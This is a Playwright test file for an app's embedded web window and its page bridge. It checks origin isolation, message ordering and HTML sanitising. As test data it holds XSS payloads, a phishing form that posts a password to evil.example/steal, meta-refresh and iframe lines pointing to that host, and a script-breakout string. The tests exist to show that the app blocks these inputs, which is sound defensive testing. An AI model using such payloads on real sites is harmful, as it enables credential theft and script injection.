import { createServer, type Server } from 'node:http';
import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Page, FrameLocator } from '@playwright/test';
import { expect, expectAccessible, pageUrl, pageWindow, test } from './fixtures';
import { channelScript, pageCallScript } from '../src/host/native/web-content';

const OUTWIN = '/pages/plate/outwin/outwin';
const DETAIL = '/pages/common/goods-detail/goods-detail';
/**
 * Resolved from the working directory, so the tests have to be started from the folder that
 * contains server/wap.
 */
const WAP_DIR = join(process.cwd(), 'server', 'wap');

/**
 * The returned locator looks up the frame's content at each use, so it can be handed back before
 * the content has loaded. Callers wait for an element inside it first.
 */
async function openWindow(page: Page, url: string, title = '互动') {
  await page.goto(pageUrl(OUTWIN, { title, name: title, param: { url } }));
  await expect(pageWindow(page, OUTWIN)).toBeVisible();
  return pageWindow(page, OUTWIN).frameLocator('iframe[data-test="content-view"]');
}

/** Posts one bridge delivery from inside the content view, as a page would. */
async function postFromPage(frame: FrameLocator, messages: unknown[]) {
  // Runs in the frame's own context, so the app sees the frame's origin as the sender. The whole
  // array goes out as one message, which keeps the calls together and in order.
  await frame.locator('body').evaluate((_b, m) => window.parent.postMessage(m, '*'), messages);
}

/** The same service pages, served from another port (another origin). */
let other: Server;
let otherBase = '';
test.beforeAll(async () => {
  other = createServer((req, res) => {
    // Drops the query and the path prefix: /api/wap/bridge.html?x=1 becomes bridge.html. A missing
    // url becomes an empty name, which ends in a 404.
    const name = (req.url ?? '').split('?')[0].replace(/^\/api\/wap\//, '');
    // A name may hold only lower-case letters and hyphens before .html or .css. With no slash
    // allowed, ../app.css gets a 404 and reads stay inside WAP_DIR.
    if (!/^[a-z-]+\.(html|css)$/.test(name)) {
      res.writeHead(404).end();
      return;
    }
    res.writeHead(200, { 'content-type': name.endsWith('.css') ? 'text/css' : 'text/html; charset=utf-8' });
    res.end(readFileSync(join(WAP_DIR, name)));
  });
  // Port 0 lets the system choose a free port, so parallel workers don't collide. The number is
  // known only after the server has started listening, hence the wait.
  await new Promise<void>((r) => other.listen(0, '127.0.0.1', r));
  const addr = other.address();
  // For Node, address() may also return a string or null, so the type is checked before the port
  // is read.
  otherBase = `http://127.0.0.1:${typeof addr === 'object' && addr ? addr.port : 0}`;
});
test.afterAll(() => new Promise<void>((r) => other.close(() => r())));

test.describe('web window and page bridge', () => {
  test('the bridge page gets the identification and the user profile', async ({
    page,
    loggedIn,
    request,
    baseURL,
  }) => {
    // The profile as the app store keeps it after the user centre loaded it.
    const info = (
      await (await request.get('/api/user/info', { headers: { 'access-token': loggedIn.token } })).json()
    ).data;
    await page.addInitScript((u) => {
      if (!window.localStorage.getItem('app_store_data'))
        window.localStorage.setItem('app_store_data', JSON.stringify({ userInfo: u }));
    }, info);

    const frame = await openWindow(page, `${baseURL}/api/wap/bridge.html`);
    await expect(frame.locator('#header-state')).toHaveText('已收到 App 身份信息');
    await expect(frame.locator('#h-login')).toHaveText('已登录');
    await expect(frame.locator('#h-appkey')).toHaveText('Rk7vXe2NbQ4d');
    await expect(frame.locator('#h-vername')).toHaveText('1.0.0');
    await expect(frame.locator('#user-state')).toHaveText('已获取');
    await expect(frame.locator('#u-phone')).toHaveText(loggedIn.phone.replace(/^(\d{3})\d{4}/, '$1****'));
    await expect(frame.locator('#btn-detail')).toBeEnabled();
    await page.waitForTimeout(300);
    await page.screenshot({ path: test.info().outputPath('web-window-bridge.png') });

    // A named method from the trusted page acts: the detail of its product opens.
    await frame.locator('#btn-detail').click();
    await expect(pageWindow(page, DETAIL)).toBeVisible();
  });

  test('the bridge page buys through the app and starts the Pinduoduo authorisation with the server address', async ({
    page,
    context,
    loggedIn,
    baseURL,
  }) => {
    expect(loggedIn.token).toBeTruthy();
    const frame = await openWindow(page, `${baseURL}/api/wap/bridge.html`);
    await expect(frame.locator('#btn-buy')).toBeEnabled();
    // At Android size the purchase page opens in the safe browser page, a new tab.
    const [tab] = await Promise.all([context.waitForEvent('page'), frame.locator('#btn-buy').click()]);
    await tab.waitForLoadState();
    expect(tab.url()).toContain('/api/wap/buy.html?type=3');
    await tab.close();

    const asked = page.waitForResponse('**/api/pdd/auth_url');
    await frame.locator('#btn-pdd').click();
    const authUrl = (await (await asked).json()).url;
    const dialog = page.locator('[data-test="pdd-auth"]');
    await expect(dialog).toBeVisible();
    expect(decodeURIComponent(page.url())).toContain(authUrl);
    await dialog.locator('[data-test="pdd-auth-close"]').click();
    await expect(dialog).toHaveCount(0);
    await expect(pageWindow(page, OUTWIN)).toBeVisible();
  });

  test('generic calls from the trusted page run in order until a name that is not there', async ({
    page,
    baseURL,
  }) => {
    const frame = await openWindow(page, `${baseURL}/api/wap/bridge.html`);
    await expect(frame.locator('#header-state')).toHaveText('已收到 App 身份信息');
    await postFromPage(frame, [
      { method: 'api_common', params: { name: 'toast', param: '来自页面的提示' } },
      { method: 'api_router', params: JSON.stringify({ name: 'constructor', param: {} }) },
      { method: 'api_common', params: { name: 'toast', param: '不应出现' } },
    ]);
    await expect(page.getByText('来自页面的提示')).toBeVisible();
    await page.waitForTimeout(500);
    await expect(page.getByText('不应出现')).toHaveCount(0);
  });

  test('the same page from another port gets nothing and its messages are ignored', async ({
    page,
    loggedIn,
  }) => {
    expect(loggedIn.token).toBeTruthy();
    const frame = await openWindow(page, `${otherBase}/api/wap/bridge.html`);
    await expect(frame.locator('header')).toHaveText('App 互动');
    // Whatever the app might post to this page is recorded inside it.
    await frame.locator('body').evaluate(() => {
      const w = window as unknown as { __answers: unknown[] };
      w.__answers = [];
      window.addEventListener('message', (e) => w.__answers.push(e.data));
    });

    await postFromPage(frame, [
      { method: 'getUserInfo', params: {} },
      { method: 'openDetail', params: { info: { num_iid: '100012340037', laiyuan_type: 3, title: 'x' } } },
      { method: 'api_router', params: { name: 'navigateTo', param: 'record' } },
    ]);
    await page.waitForTimeout(1200);
    await expect(frame.locator('#header-state')).toHaveText('等待 App 传入身份信息…');
    await expect(frame.locator('#user-state')).toHaveText('尚未获取');
    expect(
      await frame.locator('body').evaluate(() => (window as unknown as { __answers: unknown[] }).__answers),
    ).toEqual([]);
    await expect(pageWindow(page, DETAIL)).toHaveCount(0);
    await expect(page).toHaveURL(/outwin/);
  });

  test('reload, back through the content history, and closing leave the app history working', async ({
    page,
    baseURL,
  }) => {
    await page.goto('/');
    await expect(pageWindow(page, '/pages/tabBar/home/home')).toBeVisible();
    const address = (path: string, params: unknown) => pageUrl(path, params).slice(2);
    await page.evaluate(
      (h) => (location.hash = h),
      address(OUTWIN, { title: '帮助', name: '帮助', param: { url: `${baseURL}/api/wap/index.html` } }),
    );
    const outwin = pageWindow(page, OUTWIN);
    await expect(outwin).toBeVisible();
    const iframe = outwin.locator('iframe[data-test="content-view"]');
    const frame = outwin.frameLocator('iframe[data-test="content-view"]');
    const href = () => iframe.evaluate((f: HTMLIFrameElement) => f.contentWindow!.location.pathname);
    await expect.poll(href).toBe('/api/wap/index.html');
    const goTo = (name: string) =>
      iframe.evaluate((f: HTMLIFrameElement, n) => (f.contentWindow!.location.href = `/api/wap/${n}`), name);

    await goTo('bridge.html');
    await expect(frame.locator('#header-state')).toHaveText('已收到 App 身份信息');
    await page.locator('.vt-bar__btn[data-index="1"]').last().click();
    await expect(frame.locator('#header-state')).toHaveText('已收到 App 身份信息');

    // The back key walks the content's own history first.
    await page.evaluate(() => history.back());
    await expect.poll(href).toBe('/api/wap/index.html');
    await expect(outwin).toBeVisible();

    // Closing with the title-bar button after further browsing returns to the page below.
    await goTo('bridge.html');
    await expect.poll(href).toBe('/api/wap/bridge.html');
    // The close glyph overflows its zero-width button.
    await page.locator('.vt-bar__btn[data-index="0"] svg').last().click();
    await expect(outwin).toHaveCount(0);
    await expect(pageWindow(page, '/pages/tabBar/home/home')).toBeVisible();

    // The app's own history still works: a page opened now closes with the back key.
    await page.evaluate((h) => (location.hash = h), address('/pages/a-z/record/record', {}));
    await expect(pageWindow(page, '/pages/a-z/record/record')).toBeVisible();
    await page.evaluate(() => history.back());
    await expect(pageWindow(page, '/pages/a-z/record/record')).toHaveCount(0);
    await expect(pageWindow(page, '/pages/tabBar/home/home')).toBeVisible();
  });

  test.describe('the service texts from the settings', () => {
    for (const [name, mark] of [
      ['帮助中心', 'set-help'],
      ['服务协议', 'set-service'],
    ] as const) {
      test(`${name} opens in a named content view that passes axe`, async ({ page, loggedIn }) => {
        void loggedIn;
        await page.goto(pageUrl('/pages/plate/set/set'));
        await page.locator(`[data-test="${mark}"]`).click();
        const outwin = pageWindow(page, OUTWIN);
        await expect(outwin).toBeVisible();
        const iframe = outwin.locator('iframe[data-test="content-view"]');
        // Screen readers announce the frame by its title: the window's.
        await expect(iframe).toHaveAttribute('title', name);
        await expect(outwin.frameLocator('iframe[data-test="content-view"]').locator('body')).toContainText(
          name,
        );
        await expectAccessible(page);
      });
    }
  });

  test('HTML text shows as sanitised rich text without a content view', async ({ page }) => {
    let dialogs = 0;
    page.on('dialog', (d) => {
      dialogs++;
      void d.dismiss();
    });
    await page.goto(
      pageUrl(OUTWIN, {
        title: '说明',
        name: '说明',
        param: {
          url: '<h3>规则</h3><p onclick="alert(1)">正文<img src="x" onerror="alert(2)"></p><script>alert(3)</script>',
        },
      }),
    );
    const rich = pageWindow(page, OUTWIN).locator('[data-test="rich-text"]');
    await expect(rich).toContainText('规则');
    await expect(rich).toContainText('正文');
    await expect(pageWindow(page, OUTWIN).locator('iframe')).toHaveCount(0);
    expect(await rich.innerHTML()).not.toMatch(/onclick|onerror|<script/);
    await page.waitForTimeout(300);
    expect(dialogs).toBe(0);
  });

  test('a crafted address draws no form, control, frame, refresh or new-window link', async ({ page }) => {
    const outside: string[] = [];
    page.on('request', (r) => {
      if (new URL(r.url()).hostname.endsWith('evil.example')) outside.push(r.url());
    });
    const phishing =
      '<h3>账户安全验证</h3><p>请输入支付密码</p>' +
      '<form action="https://evil.example/steal" method="post"><input name="pw" type="password">' +
      '<select name="s"><option>1</option></select><textarea name="t"></textarea>' +
      '<button formaction="https://evil.example/x">确认</button></form>' +
      '<input form="f2" name="x"><button type="submit" form="f2">go</button>' +
      '<a href="https://evil.example/a" target="_blank">详情</a>' +
      '<meta http-equiv="refresh" content="0;url=https://evil.example/r">' +
      '<iframe srcdoc="<p>x</p>" src="https://evil.example/f"></iframe>' +
      '<style>* { display: none !important }</style>' +
      '<svg><foreignObject><form><input></form></foreignObject></svg>';
    await page.goto(pageUrl(OUTWIN, { title: '说明', name: '说明', param: { url: phishing } }));
    const rich = pageWindow(page, OUTWIN).locator('[data-test="rich-text"]');
    await expect(rich).toContainText('账户安全验证');
    await expect(rich).toBeVisible();
    const drawn = await rich.evaluate((el) => ({
      controls: el.querySelectorAll('form, input, button, select, textarea, option').length,
      others: el.querySelectorAll('meta, iframe, style, svg, base, link').length,
      attrs: el.querySelectorAll('[target], [formaction], [srcdoc], [action], [form], [http-equiv]').length,
    }));
    expect(drawn).toEqual({ controls: 0, others: 0, attrs: 0 });
    // The link is still a link, opened by the app (in its own web window), never as a new window.
    await expect(rich.getByRole('link', { name: '详情' })).toHaveAttribute('href', 'https://evil.example/a');
    await page.waitForTimeout(300);
    expect(outside).toEqual([]);
    expect(new URL(page.url()).hostname).toBe('127.0.0.1');
  });
});

test.describe('the bridge page as the top window of the phones’ web view', () => {
  test('its own posts reach the app’s channel, a frame’s do not, and the answers arrive through $kivOpenApi', async ({
    page,
    baseURL,
  }) => {
    // The plugin's interface in the page, recording what reaches the app.
    await page.addInitScript(() => {
      const sent: unknown[] = [];
      Object.assign(window, { __sent: sent, mobileApp: { postMessage: (m: unknown) => sent.push(m) } });
    });
    await page.goto(`${baseURL}/api/wap/bridge.html`);
    await page.evaluate(channelScript('key-1'));
    const sent = () => page.evaluate(() => (window as unknown as { __sent: unknown[] }).__sent);
    const ask = (method: string, params: object = {}) => ({
      kivBridge: 'key-1',
      data: JSON.stringify([{ method, params }]),
    });

    await page.getByRole('button', { name: '获取用户信息' }).click();
    await expect.poll(sent).toEqual([ask('getUserInfo')]);

    // A frame inside the page posts to the top window: not the page's own post. (The frame's script
    // runs from the test: the page's policy allows no inline script in a frame.)
    await page.evaluate(
      () =>
        new Promise<void>((done) => {
          const f = document.createElement('iframe');
          f.onload = () => done();
          document.body.append(f);
        }),
    );
    const child = page.frames().find((f) => f !== page.mainFrame())!;
    await child.evaluate(() => window.top!.postMessage([{ method: 'getUserInfo', params: {} }], '*'));
    await page.waitForTimeout(200);
    expect(await sent()).toEqual([ask('getUserInfo')]);

    const name = '</script><img src=x onerror="window.__pwned=1">");alert(1);("';
    await page.evaluate(
      pageCallScript('apiHeader', {
        accessToken: 't',
        appKey: 'K-1',
        platforms: 2,
        vername: '1.0.0',
        appver: 1,
      }),
    );
    await expect(page.locator('#header-state')).toHaveText('已收到 App 身份信息');
    await expect(page.locator('#h-appkey')).toHaveText('K-1');
    // The page asks for the profile when the identification arrives.
    await expect.poll(sent).toEqual([ask('getUserInfo'), ask('getUserInfo')]);
    await page.evaluate(pageCallScript('fnGetUserInfoCallback', { name, phone: '13800001234' }));
    await expect(page.locator('#u-name')).toHaveText(name);
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
  });
});
